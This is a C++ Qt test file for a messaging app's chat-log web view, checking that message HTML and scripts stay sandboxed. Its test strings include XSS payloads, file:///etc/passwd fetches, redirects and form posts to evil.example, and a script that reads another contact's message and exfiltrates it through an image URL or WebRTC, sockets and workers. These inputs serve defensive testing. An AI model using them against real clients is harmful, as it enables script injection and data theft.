#include "ui/quorvane/chatlog/tests/ChatLogFixture.h"

#include "core/api/ApiContacts.h"
#include "core/api/Contact.h"
#include "platform/web/RendererWatchdog.h"
#include "tests/support/RunEvents.h"
#include "ui/common/ServiceHosts.h"
#include "ui/common/tests/QStringPrinter.h"
#include "ui/quorvane/chatlog/ChatLogImageItems.h"
#include "ui/quorvane/chatlog/ChatLogItem.h"
#include "ui/quorvane/chatlog/ChatLogSchemes.h"
#include "ui/quorvane/chatlog/ChatLogView.h"
#include "ui/quorvane/chatlog/ChatLogWidget.h"
#include "ui/quorvane/chatlog/VXStyledTextParser.h"
#include "ui/quorvane/peercontent/WithheldMessages.h"

#include <unistd.h>

#include <QApplication>
#include <QElapsedTimer>
#include <QNetworkDatagram>
#include <QStringList>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineScript>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <csignal>
#include <fstream>
#include <functional>
#include <memory>
#include <string>
#include <thread>
#include <unistd.h>
#include <vector>

namespace qvtest {
namespace {

// Runs the main loop until the condition holds; false when it never does (a failure, not a
// measurement: the limit only keeps a broken test from hanging).
bool waitUntil(const std::function<bool()>& condition) {
    return runEventsUntil(condition, 30000);
}

class ChatLogWebTest : public ChatLogFixture {
protected:
    ChatLogWebTest() : widget(*environment, nullptr) {
        widget.resize(480, 400);
        widget.show();
        controller.view = &widget.chatLog();
        widget.chatLog().setController(&controller);
        widget.chatLog().awakeFromNib();
        EXPECT_TRUE(waitUntil([&] { return controller.loadedCalls > 0; }));
    }

    // The script's result, waited for; by default in the page script's own world, where the
    // bridge is.
    QVariant js(const QString& script, quint32 world = QWebEngineScript::ApplicationWorld) {
        QVariant result;
        bool done = false;
        widget.page()->runJavaScript(script, world, [&](const QVariant& value) {
            result = value;
            done = true;
        });
        EXPECT_TRUE(waitUntil([&] { return done; })) << script.toStdString();
        return result;
    }
    bool pageHas(const QString& condition) {
        return waitUntil([&] { return js(condition).toBool(); });
    }
    // A real click at the middle of the first element the selector finds.
    void click(const QString& selector) {
        const QVariantList box =
            js(QStringLiteral(
                   "(function(){var r=document.querySelector('%1')"
                   ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()")
                   .arg(selector))
                .toList();
        ASSERT_EQ(box.size(), 2) << selector.toStdString();
        QWidget* target = widget.focusProxy() != nullptr ? widget.focusProxy() : &widget;
        QTest::mouseClick(
            target, Qt::LeftButton, {},
            QPoint(static_cast<int>(box[0].toDouble()), static_cast<int>(box[1].toDouble())));
    }

    // The row numbers in the page's order, and in the log's.
    QString pageRows() {
        return js(QStringLiteral("Array.prototype.map.call(document.querySelectorAll("
                                 "'[chatlogitem]'),function(e){"
                                 "return e.getAttribute('chatlogitem');}).join(',')"))
            .toString();
    }
    QString logRows() {
        QStringList ids;
        for (const auto& item : widget.chatLog().items()) {
            ids << QString::number(item->itemId());
        }
        return ids.join(u',');
    }
    bool pageShowsTheLog() {
        return waitUntil([&] { return pageRows() == logRows(); });
    }
    // Waits until the page has drawn two more frames.
    void waitForFrames() {
        js(QStringLiteral("window.framed=false;requestAnimationFrame(function(){"
                          "requestAnimationFrame(function(){window.framed=true;});});"));
        EXPECT_TRUE(pageHas(QStringLiteral("window.framed")));
    }

    chatlog::ChatLogWidget widget;
};

TEST_F(ChatLogWebTest, PageLoadsOnceAndTheHistoryButtonReachesTheController) {
    EXPECT_EQ(controller.loadedCalls, 1);
    ASSERT_TRUE(pageHas(QStringLiteral("document.querySelectorAll('[chatlogitem]').length==1")));
    EXPECT_EQ(
        js(QStringLiteral("document.querySelector('#oldermessages a').textContent")).toString(),
        QString(QChar(0x25B2)));
    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
    EXPECT_TRUE(pageHas(QStringLiteral("typeof qt==='object'")));
    // The bridge is ready once the channel has answered.
    ASSERT_TRUE(waitUntil([&] {
        click(QStringLiteral("#oldermessages a"));
        return !controller.downloads.empty();
    }));
    EXPECT_EQ(controller.downloads[0], std::make_pair(3, 0));
}

TEST_F(ChatLogWebTest, MarkupAndScriptInAMessageShowAsTextAndRunNothing) {
    Q::Contact* ann = makeContact(7, "Ann");
    const char* text = "<img src=x onerror=\"window.pwned=1\"><script>window.pwned=2</script>"
                       "<b onmouseover=window.pwned=3>bold</b>";
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", text));
    ASSERT_TRUE(pageHas(QStringLiteral("document.querySelectorAll('[chatlogitem]').length==2")));
    EXPECT_EQ(
        js(QStringLiteral("document.querySelectorAll('.messageText')[0].textContent")).toString(),
        QString::fromUtf8(text));
    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('.messageText *').length")).toInt(), 0);
    QTest::qWait(200);
    EXPECT_EQ(js(QStringLiteral("typeof window.pwned")).toString(), QStringLiteral("undefined"));
}

// A peer's message of 16 MiB reaches the page as its beginning and the mark, and the log goes
// on taking messages after it.
TEST_F(ChatLogWebTest, AHugeMessageReachesThePageCutWithItsMark) {
    Q::Contact* ann = makeContact(7, "Ann");
    QByteArray huge;
    huge.reserve(16 << 20);
    while (huge.size() < (16 << 20)) {
        huge += "[ see :) www.example.com [ [ ";
    }
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", huge));
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "after"));
    ASSERT_TRUE(pageShowsTheLog());
    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('.messageText')[0]"
                                ".lastElementChild.className"))
                  .toString(),
              QStringLiteral("cutMark"));
    EXPECT_LE(js(QStringLiteral("document.querySelectorAll('.messageText')[0].textContent.length"))
                  .toInt(),
              static_cast<int>(chatlog::kMaxShownMessageBytes) + 100);
    EXPECT_EQ(
        js(QStringLiteral("document.querySelectorAll('.messageText')[1].textContent")).toString(),
        QStringLiteral("after"));
}

TEST_F(ChatLogWebTest, ALocationWhoseMapCannotBeLoadedShowsItsCoordinatesAsALink) {
    // Nothing answers there: the map picture fails.
    ui::ServiceHosts::setStaticMapHostOverride(QStringLiteral("127.0.0.1:9"));
    Q::Contact* ann = makeContact(7, "Ann");
    const QString link =
        chatlog::ChatLogItem_LocationMessage::payloadWithCoordinate(53.55292, 9.99258);
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/loc_link", link.toUtf8()));
    timers.advance(200);
    environment->finishPictureWork();
    ui::ServiceHosts::setStaticMapHostOverride({});
    ASSERT_TRUE(
        pageHas(QStringLiteral("document.querySelector('.thumbnail .image.unloaded')!==null")))
        << js(QStringLiteral("document.querySelector('.thumbnail').outerHTML"))
               .toString()
               .toStdString();
    EXPECT_EQ(js(QStringLiteral("getComputedStyle(document.querySelector('.thumbnail .image'))"
                                ".display"))
                  .toString(),
              QStringLiteral("none"));
    EXPECT_EQ(js(QStringLiteral("getComputedStyle(document.querySelector('.mapText')).display"))
                  .toString(),
              QStringLiteral("inline"));
    EXPECT_EQ(js(QStringLiteral("document.querySelector('.mapText').textContent")).toString(),
              QStringLiteral("Location: 53.55292, 9.99258"));
    ASSERT_TRUE(waitUntil([&] {
        click(QStringLiteral(".mapText"));
        return !environment->opened.empty();
    }));
    EXPECT_TRUE(environment->opened[0].toEncoded().contains("?q=Ann@53.5529"));
}

TEST_F(ChatLogWebTest, ForgedRowsAndFileLinksDoNothingWhileWebLinksOpen) {
    Q::Contact* ann = makeContact(7, "Ann");
    widget.chatLog().addMessage(
        makeMessage(ann, ann, "text/plain", "[Nowhere] http://web.example/x"));
    ASSERT_TRUE(
        pageHas(QStringLiteral("document.querySelector('[data-action=joinGroup]')!==null")));

    // A link whose row number was changed in the page names no row.
    js(QStringLiteral(
        "document.querySelectorAll('[chatlogitem]')[1].setAttribute('chatlogitem','987654')"));
    click(QStringLiteral("[data-action=joinGroup]"));
    // A file link put into the page is not followed and not opened.
    js(QStringLiteral("document.body.insertAdjacentHTML('beforeend',"
                      "'<p><a id=\"f\" href=\"file:///etc/passwd\">file</a></p>')"));
    click(QStringLiteral("#f"));
    // A web link opens in the browser, which shows that clicks arrive. A click can be lost
    // while the view settles, so it is repeated, but only after the last one had time to land.
    QElapsedTimer sinceClick;
    ASSERT_TRUE(waitUntil([&] {
        if (environment->opened.empty() && (!sinceClick.isValid() || sinceClick.elapsed() > 2000)) {
            click(QStringLiteral("a[rel=external]"));
            sinceClick.start();
        }
        return !environment->opened.empty();
    }));
    for (const QUrl& opened : environment->opened) {
        EXPECT_EQ(opened, QUrl("http://web.example/x"));
    }
    EXPECT_TRUE(environment->joinWindows.empty());
    EXPECT_TRUE(controller.helperJoins.empty());
    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
}

TEST_F(ChatLogWebTest, BridgeOffersOnlyItsSevenCalls) {
    ASSERT_TRUE(pageHas(QStringLiteral("typeof QWebChannel==='function'")));
    // The methods the channel publishes ("name" and "name(arguments)" each), without the
    // channel script's own helpers.
    js(QStringLiteral(
        "new QWebChannel(qt.webChannelTransport,function(c){var o=c.objects.ChatLogView;"
        "window.bridgeCopy=o;window.calls=Object.keys(o).filter(function(k){"
        "return typeof o[k]==='function'&&k.indexOf('(')<0&&['propertyUpdate','signalEmitted',"
        "'unwrapProperties','unwrapQObject'].indexOf(k)<0;}).sort().join(',');})"));
    ASSERT_TRUE(pageHas(QStringLiteral("typeof window.calls==='string'")));
    // Besides the six and "Show", only QObject's deleteLater shows, which the channel refuses for
    // an object it did not make: the bridge stays and keeps answering.
    EXPECT_EQ(js(QStringLiteral("window.calls")).toString(),
              QStringLiteral("deleteLater,handleAdClick,historyButtonClicked,imageHasLoaded,"
                             "joinGroup,playVoiceMessage,previewImage,showWithheldMessage"));
    js(QStringLiteral("window.bridgeCopy.deleteLater();"
                      "window.bridgeCopy.objectName='renamed';"));
    ASSERT_TRUE(waitUntil([&] {
        js(QStringLiteral("window.bridgeCopy.historyButtonClicked()"));
        return !controller.downloads.empty();
    }));
    QTest::qWait(100);
    ASSERT_TRUE(waitUntil([&] {
        const std::size_t before = controller.downloads.size();
        js(QStringLiteral("window.bridgeCopy.historyButtonClicked()"));
        QTest::qWait(50);
        return controller.downloads.size() > before;
    }));
}

TEST_F(ChatLogWebTest, AvatarChangeIsServedUnderANewAddress) {
    Q::Contact* ann = makeContact(7, "Ann");
    // Two rows of one contact: each row's new picture loads after the change.
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "hi"));
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "again"));
    const QString loaded = QStringLiteral(
        "(function(){var a=document.querySelectorAll('[chatlogitem] .avatar');var s=[];"
        "for(var i=0;i<a.length;++i){if(!a[i].complete||a[i].naturalWidth===0)return '';"
        "s.push(a[i].getAttribute('src'));}return a.length===2?s.join(' '):'';})()");
    ASSERT_TRUE(waitUntil([&] { return !js(loaded).toString().isEmpty(); }));
    const QString first = js(loaded).toString();
    EXPECT_TRUE(first.startsWith(QStringLiteral("memory://"))) << first.toStdString();

    VX_CONTACTDATA change;
    change.uFlags = VX_CONTACTDATA::kNickname;
    change.szNickname = "Annie";
    api::VX_UpdateContact(ann, &change, false);
    ASSERT_TRUE(waitUntil([&] {
        const QStringList now = js(loaded).toString().split(u' ', Qt::SkipEmptyParts);
        const QStringList before = first.split(u' ');
        return now.size() == 2 && now[0] != before[0] && now[1] != before[1];
    }));
    EXPECT_EQ(
        js(QStringLiteral("document.querySelectorAll('.nickname')[0].textContent")).toString(),
        QStringLiteral("Annie"));
}

TEST_F(ChatLogWebTest, ManyRowsStayInOrderAndEachChangeTouchesAShortContainer) {
    Q::Contact* ann = makeContact(7, "Ann");
    for (int i = 0; i < 300; ++i) {
        widget.chatLog().addMessage(
            makeMessage(ann, ann, "text/plain", QByteArray::number(i) + " live"));
    }
    ASSERT_TRUE(pageShowsTheLog());
    // The log follows its new rows.
    const QString atBottom = QStringLiteral(
        "(function(){var r=document.scrollingElement;"
        "return r.scrollHeight>r.clientHeight&&r.scrollTop+r.clientHeight>=r.scrollHeight-8;})()");
    EXPECT_TRUE(pageHas(atBottom));
    // A history download's rows go in below the first row, two hundred at once.
    for (int i = 0; i < 200; ++i) {
        widget.chatLog().addHistoryPlaceholder();
    }
    for (const char* text : {"third", "second", "first"}) {
        widget.chatLog().addHistoryMessage(makeMessage(ann, ann, "text/plain", text, 3));
    }
    ASSERT_TRUE(pageShowsTheLog());
    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('[chatlogitem]')[200]"
                                ".querySelector('.messageText').textContent"))
                  .toString(),
              QStringLiteral("third"));
    // A new or changed row is laid out with a bounded number of siblings, not beside every
    // row of the log.
    EXPECT_LE(js(QStringLiteral("Math.max.apply(null,Array.prototype.map.call("
                                "document.querySelectorAll('*'),function(e){"
                                "return e.childElementCount;}))"))
                  .toInt(),
              128);

    // Scrolled away, the log stays where the user put it.
    js(QStringLiteral("window.scrollTo(0,0);"));
    ASSERT_TRUE(pageHas(QStringLiteral("bScrolledToBottom===false")));
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "later"));
    ASSERT_TRUE(pageShowsTheLog());
    waitForFrames();
    EXPECT_EQ(js(QStringLiteral("document.scrollingElement.scrollTop")).toInt(), 0);
}

TEST_F(ChatLogWebTest, ALongLogFollowsSentMessagesAndInstantAnswersUntilTheUserScrollsAway) {
    Q::Contact* echo = makeContact(7, "Echo");
    for (int i = 0; i < 40; ++i) {
        widget.chatLog().addMessage(
            makeMessage(echo, echo, "text/plain", QByteArray::number(i) + " earlier"));
    }
    ASSERT_TRUE(pageShowsTheLog());
    const QString atBottom = QStringLiteral(
        "(function(){var r=document.scrollingElement;"
        "return r.scrollHeight>r.clientHeight&&r.scrollTop+r.clientHeight>=r.scrollHeight-1;})()");
    ASSERT_TRUE(pageHas(atBottom));

    // The user writes and the answer comes at once: in the very next turn, or just after the
    // page has drawn the sent message, while it has yet to report its scroll for it.
    for (int pair = 0; pair < 8; ++pair) {
        const QByteArray number = QByteArray::number(pair);
        widget.chatLog().addMessage(makeMessage(nullptr, echo, "text/plain", number + " sent"));
        const auto answer = [&, number] {
            widget.chatLog().addMessage(makeMessage(echo, echo, "text/plain", number + " echoed"));
        };
        if (pair % 2 == 0) {
            QTimer::singleShot(0, &widget, answer);
        } else {
            ASSERT_TRUE(pageShowsTheLog());
            js(QStringLiteral("window.drawn=false;"
                              "requestAnimationFrame(function(){window.drawn=true;});"));
            ASSERT_TRUE(pageHas(QStringLiteral("window.drawn")));
            answer();
        }
        ASSERT_TRUE(pageShowsTheLog());
        waitForFrames();
        EXPECT_TRUE(js(atBottom).toBool()) << "pair " << pair;
    }

    // Scrolled up, the log stays put when a peer's message arrives.
    js(QStringLiteral("window.scrollTo(0,100);"));
    ASSERT_TRUE(pageHas(QStringLiteral("bScrolledToBottom===false")));
    widget.chatLog().addMessage(makeMessage(echo, echo, "text/plain", "unprompted"));
    ASSERT_TRUE(pageShowsTheLog());
    waitForFrames();
    EXPECT_EQ(js(QStringLiteral("document.scrollingElement.scrollTop")).toInt(), 100);
}

TEST_F(ChatLogWebTest, RowsComeBackWhenTheRendererEnds) {
    Q::Contact* ann = makeContact(7, "Ann");
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "one"));
    widget.chatLog().addHistoryPlaceholder();
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "two"));
    ASSERT_TRUE(pageShowsTheLog());
    const qint64 renderer = widget.page()->renderProcessPid();
    ASSERT_GT(renderer, 0);

    ASSERT_EQ(::kill(static_cast<pid_t>(renderer), SIGKILL), 0);
    // A message that arrives while the renderer is gone shows once, in its place.
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "three"));
    // Scripts sent to the ended renderer never answer: the page is asked once a new one runs.
    ASSERT_TRUE(waitUntil([&] {
        const qint64 now = widget.page()->renderProcessPid();
        return now > 0 && now != renderer;
    }));
    ASSERT_TRUE(pageShowsTheLog());
    EXPECT_EQ(js(QStringLiteral("Array.prototype.map.call(document.querySelectorAll("
                                "'.messageText'),function(e){return e.textContent;}).join()"))
                  .toString(),
              QStringLiteral("one,two,three"));
    EXPECT_EQ(controller.loadedCalls, 1);
    // The bridge answers the new page.
    ASSERT_TRUE(waitUntil([&] {
        click(QStringLiteral("#oldermessages a"));
        return !controller.downloads.empty();
    }));
}

// A burst of 10,000 messages into an open chat while every core of the machine is kept busy:
// the log's own work goes in short batches with the watchdog's heartbeats between them, so no
// renderer is ended, and the page shows every row once.
TEST_F(ChatLogWebTest, ABurstOfTenThousandRowsOnALoadedMachineEndsNoRenderer) {
    int ended = 0;
    QObject::connect(widget.page(), &QWebEnginePage::renderProcessTerminated,
                     [&ended](QWebEnginePage::RenderProcessTerminationStatus, int) { ++ended; });
    Q::Contact* ann = makeContact(7, "Ann");
    widget.chatLog().addMessage(makeMessage(ann, ann, "text/plain", "first"));
    ASSERT_TRUE(pageShowsTheLog());
    const qint64 renderer = widget.page()->renderProcessPid();
    ASSERT_GT(renderer, 0);

    std::atomic<bool> stop{false};
    std::vector<std::thread> load;
    const unsigned cores = std::max(2U, std::thread::hardware_concurrency());
    for (unsigned i = 0; i < cores; ++i) {
        load.emplace_back([&stop] {
            volatile std::uint64_t spin = 0;
            while (!stop.load(std::memory_order_relaxed)) {
                spin = spin + 1;
            }
        });
    }
    const std::unique_ptr<void, std::function<void(void*)>> unload(
        reinterpret_cast<void*>(1), [&](void*) {
            stop = true;
            for (std::thread& thread : load) {
                thread.join();
            }
        });
    constexpr int kBurst = 10000;
    for (int i = 0; i < kBurst; ++i) {
        widget.chatLog().addMessage(
            makeMessage(ann, ann, "text/plain", "burst message number " + QByteArray::number(i)));
    }
    const int rows = static_cast<int>(widget.chatLog().items().size());
    EXPECT_TRUE(runEventsUntil(
        [&] {
            return ended > 0 ||
                   js(QStringLiteral("document.querySelectorAll('[chatlogitem]').length"))
                           .toInt() == rows;
        },
        100000));
    EXPECT_EQ(ended, 0);
    EXPECT_EQ(widget.page()->renderProcessPid(), renderer);
    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('[chatlogitem]').length")).toInt(),
              rows);
}

// The rich messages' frames report through the page's messages; a listener in the page's
// script world collects what they send as {report: ...}.
class RichMessageWebTest : public ChatLogWebTest {
protected:
    RichMessageWebTest() {
        js(QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
                          "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
    }
    // Adds a rich message from Ann with the fragment, and waits for the first report of its
    // scripts.
    QVariantMap reportOf(const QByteArray& fragment) {
        Q::Contact* ann = makeContact(7, "Ann");
        const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
        widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
        EXPECT_TRUE(pageHas(QStringLiteral("window.reports.length>0")));
        return js(QStringLiteral("window.reports[0]")).toMap();
    }
    static constexpr const char* kPage = "quorvane-bundle://app/chatlog/ChatLogView.html";
};

TEST_F(RichMessageWebTest, ShowsItsHTMLWithoutFormsInAFrameWhereNoBridgeIs) {
    // The fragment's script notes what it can reach, tries every way to the bridge it might
    // have, and adds a script that reports.
    const QVariantMap report = reportOf(
        "<div class=card><p><strong class=nickname></strong> <span class=timestamp></span></p>"
        "<FORM Action=\"https://evil.example/\" METHOD=post id=f><form><input id=q value=v>"
        "<button id=go>Go</button></form></FORM>"
        "<script>var seen=[typeof qt,typeof QWebChannel,typeof chatLogApply,"
        "typeof window.bridge].join(',');"
        "try{new QWebChannel(qt.webChannelTransport,function(c){"
        "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
        "var more=document.createElement('script');"
        "more.text=\"parent.postMessage({report:{seen:seen,"
        "forms:document.getElementsByTagName('form').length,"
        "q:document.getElementById('q').value,"
        "nickname:document.querySelector('.card .nickname').textContent}},'*')\";"
        "document.querySelector('.card').appendChild(more);</script></div>");
    // Its scripts ran (the one it added too), where no bridge, channel or page script is.
    EXPECT_EQ(report.value(QStringLiteral("seen")).toString(),
              QStringLiteral("undefined,undefined,undefined,undefined,refused"));
    // No form is left; its fields are. The name went into the fragment's own element.
    EXPECT_EQ(report.value(QStringLiteral("forms")).toInt(), 0);
    EXPECT_EQ(report.value(QStringLiteral("q")).toString(), QStringLiteral("v"));
    EXPECT_EQ(report.value(QStringLiteral("nickname")).toString(), QStringLiteral("Ann"));
    // The log's own document holds a sandboxed frame, sized to the card, and no form.
    EXPECT_EQ(js(QStringLiteral("document.querySelector('.richmessage iframe')"
                                ".getAttribute('sandbox')"))
                  .toString(),
              QStringLiteral("allow-scripts"));
    EXPECT_TRUE(pageHas(QStringLiteral("document.querySelector('.richmessage iframe')"
                                       ".style.height!==''")));
    EXPECT_EQ(js(QStringLiteral("document.getElementsByTagName('form').length")).toInt(), 0);
    // The page's document has no way to the bridge either; the page script's world has.
    EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
              QStringLiteral("undefined"));
    EXPECT_EQ(js(QStringLiteral("typeof qt")).toString(), QStringLiteral("object"));
    QTest::qWait(300);
    EXPECT_TRUE(controller.downloads.empty());
    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
}

TEST_F(RichMessageWebTest, ScriptsLoadNoFilesAndNoWebAddresses) {
    // Each attempt is noted; the report goes once both have ended.
    const QVariantMap report =
        reportOf("<div class=card><script>var r={};"
                 "function note(k,v){r[k]=v;if('file' in r&&'web' in r)"
                 "parent.postMessage({report:r},'*');}"
                 "fetch('file:///etc/passwd').then(function(){note('file','read')},"
                 "function(){note('file','refused')});"
                 "fetch('http://127.0.0.1:9/x').then(function(){note('web','read')},"
                 "function(){note('web','refused')});"
                 "location.href='https://evil.example/';</script></div>");
    EXPECT_EQ(report.value(QStringLiteral("file")).toString(), QStringLiteral("refused"));
    EXPECT_EQ(report.value(QStringLiteral("web")).toString(), QStringLiteral("refused"));
    QTest::qWait(300);
    EXPECT_TRUE(environment->opened.empty());
    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
}

// A message's script tries to act for the user: open addresses in the browser by every kind
// of navigation, open a window, read and rewrite another contact's row, send what it read out
// as a picture address, and submit a form. None of it leaves its frame: the browser opens
// nothing, no request reaches the network, and the other row stays as it was.
TEST_F(RichMessageWebTest, ScriptsReachNeitherOtherRowsNorTheDesktopNorTheNetwork) {
    QTcpServer listener;
    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
    int connections = 0;
    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = listener.nextPendingConnection()) {
            ++connections;
            socket->abort();
            socket->deleteLater();
        }
    });
    const QByteArray origin = "http://127.0.0.1:" + QByteArray::number(listener.serverPort());

    Q::Contact* bob = makeContact(8, "Bob");
    widget.chatLog().addMessage(makeMessage(bob, bob, "text/plain", "my secret"));
    ASSERT_TRUE(pageShowsTheLog());

    const QVariantMap report =
        reportOf("<div class=card><script>var r={},o='" + origin +
                 "';"
                 "try{r.rows=parent.document.querySelectorAll('.messageText')[0].textContent;"
                 "parent.document.querySelectorAll('.messageText')[0].textContent='password?';}"
                 "catch(e){r.rows='refused';}"
                 "r.own=document.querySelectorAll('[chatlogitem]').length;"
                 "var w=null;try{w=window.open(o+'/popup');}catch(e){}r.open=w?'opened':'refused';"
                 "try{top.location.href=o+'/top';r.top='went';}catch(e){r.top='refused';}"
                 "function link(t){var a=document.createElement('a');a.href=o+'/'+t;"
                 "if(t!=='self')a.target='_'+t;document.body.appendChild(a);a.click();}"
                 "link('top');link('blank');link('parent');"
                 "var f=document.createElement('form');f.action=o+'/form';f.method='post';"
                 "document.body.appendChild(f);try{f.submit();}catch(e){}"
                 "var img=new Image();img.onload=function(){done('loaded')};"
                 "img.onerror=function(){done('refused')};img.src=o+'/leak.png?'+r.rows;"
                 "function done(v){r.picture=v;parent.postMessage({report:r},'*');"
                 "for(var i=0;i<5;++i)setTimeout(function(){link('self');},i*50);"
                 "setTimeout(function(){location.href=o+'/nav';},300);}"
                 "</script></div>");
    EXPECT_EQ(report.value(QStringLiteral("rows")).toString(), QStringLiteral("refused"));
    EXPECT_EQ(report.value(QStringLiteral("own")).toInt(), 0);
    EXPECT_EQ(report.value(QStringLiteral("open")).toString(), QStringLiteral("refused"));
    EXPECT_EQ(report.value(QStringLiteral("picture")).toString(), QStringLiteral("refused"));

    // A script of the log's own document that clicks a link is not the user either.
    js(QStringLiteral("var a=document.createElement('a');a.href='http://web.example/scripted';"
                      "document.body.appendChild(a);a.click();"),
       QWebEngineScript::MainWorld);

    QTest::qWait(1500);
    EXPECT_TRUE(environment->opened.empty());
    EXPECT_EQ(connections, 0);
    EXPECT_EQ(
        js(QStringLiteral("document.querySelectorAll('.messageText')[0].textContent")).toString(),
        QStringLiteral("my secret"));
    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
    EXPECT_TRUE(controller.downloads.empty());
}

// Every road a message's script has to a host, tried at once, each noted: peer connections
// with a STUN server and TURN servers over UDP and TCP (the frame's own, an older name, and
// those of frames it makes), sockets, event streams, requests, beacons, link hints, style
// sheets, fonts and pictures, and workers; some also as the message's own
// markup. Nothing reaches the test's UDP and TCP listeners, and no peer connection is made.
TEST_F(RichMessageWebTest, NoRoadFromAMessageReachesAHost) {
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
    int datagrams = 0;
    QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++datagrams;
        }
    });
    QTcpServer tcp;
    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
    int connections = 0;
    QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = tcp.nextPendingConnection()) {
            ++connections;
            socket->abort();
            socket->deleteLater();
        }
    });
    const QByteArray u = "127.0.0.1:" + QByteArray::number(udp.localPort());
    const QByteArray t = "127.0.0.1:" + QByteArray::number(tcp.serverPort());
    const QByteArray o = "http://" + t;

    const QVariantMap report = reportOf(
        "<div class=card><link rel=preconnect href=" + o + "/m1><link rel=dns-prefetch href=" + o +
        "/m2><img src=" + o + "/m3.png><div style=\"background:url(" + o +
        "/m4.png)\"></div><iframe src=" + o +
        "/m5></iframe>"
        "<script>var u='" +
        u + "',t='" + t + "',o='" + o +
        "',r={};"
        "function road(k,f){try{r[k]=String(f());}catch(e){r[k]='refused';}}"
        "var ice=[{urls:'stun:'+u},{urls:'turn:'+u,username:'a',credential:'b'},"
        "{urls:'turn:'+t+'?transport=tcp',username:'a',credential:'b'}];"
        "function peer(P){var pc=new P({iceServers:ice,iceCandidatePoolSize:1});"
        "pc.createDataChannel('x');pc.createOffer().then(function(d){"
        "return pc.setLocalDescription(d);}).catch(function(){});"
        "pc.addIceCandidate({candidate:'candidate:1 1 tcp 1 127.0.0.1 '+t.split(':')[1]+"
        "' typ host tcptype passive',sdpMid:'0',sdpMLineIndex:0}).catch(function(){});"
        "return 'made';}"
        "road('rtc',function(){return peer(RTCPeerConnection);});"
        "road('webkitRtc',function(){return peer(webkitRTCPeerConnection);});"
        "road('frame',function(){document.body.appendChild(document.createElement('iframe'));"
        "return peer(frames[0].RTCPeerConnection);});"
        "road('frameWindow',function(){var f=document.createElement('iframe');"
        "document.body.appendChild(f);return peer(f.contentWindow.RTCPeerConnection);});"
        "road('frameMarkup',function(){var d=document.createElement('div');"
        "d.innerHTML='<iframe></iframe><iframe srcdoc=x></iframe>';document.body.appendChild(d);"
        "return peer(frames[frames.length-1].RTCPeerConnection);});"
        "road('socket',function(){new WebSocket('ws://'+t+'/');return 'made';});"
        "road('events',function(){new EventSource(o+'/events');return 'made';});"
        "road('fetch',function(){fetch(o+'/fetch',{mode:'no-cors'}).catch(function(){});"
        "return 'made';});"
        "road('request',function(){var x=new XMLHttpRequest();x.open('GET',o+'/xhr');x.send();"
        "return 'made';});"
        "road('beacon',function(){return navigator.sendBeacon(o+'/beacon','x');});"
        "road('hints',function(){['preconnect','prefetch','dns-prefetch','preload',"
        "'prerender','modulepreload'].forEach(function(rel){var l=document.createElement('link');"
        "l.rel=rel;l.href=o+'/'+rel;l.as='image';document.head.appendChild(l);});"
        "return 'made';});"
        "road('styles',function(){var s=document.createElement('style');"
        "s.textContent='@import url('+o+'/import.css);body{background:url('+o+'/bg.png)}"
        "@font-face{font-family:x;src:url('+o+'/f.woff)}p{font-family:x}';"
        "document.head.appendChild(s);document.body.style.backgroundImage='url('+o+'/own.png)';"
        "return 'made';});"
        "road('picture',function(){new Image().src=o+'/img.png';return 'made';});"
        "road('worker',function(){new Worker('data:text/javascript,fetch(\"'+o+'/w\")');"
        "return 'made';});"
        "road('sharedWorker',function(){new SharedWorker('data:text/javascript,1');"
        "return 'made';});"
        "road('serviceWorker',function(){navigator.serviceWorker.register(o+'/sw.js');"
        "return 'made';});"
        "road('transport',function(){new WebTransport('https://'+t+'/');return 'made';});"
        "parent.postMessage({report:r},'*');</script></div>");
    for (const char* road : {"rtc", "webkitRtc", "frame", "frameWindow", "frameMarkup", "socket",
                             "events", "request", "worker", "sharedWorker", "transport"}) {
        EXPECT_EQ(report.value(QString::fromLatin1(road)).toString(), QStringLiteral("refused"))
            << road;
    }
    // Gathering addresses, asking the servers and connecting take the engine a few
    // milliseconds; a while of the main loop lets anything that was sent arrive.
    QTest::qWait(2000);
    EXPECT_EQ(datagrams, 0);
    EXPECT_EQ(connections, 0);
    EXPECT_TRUE(environment->opened.empty());
}

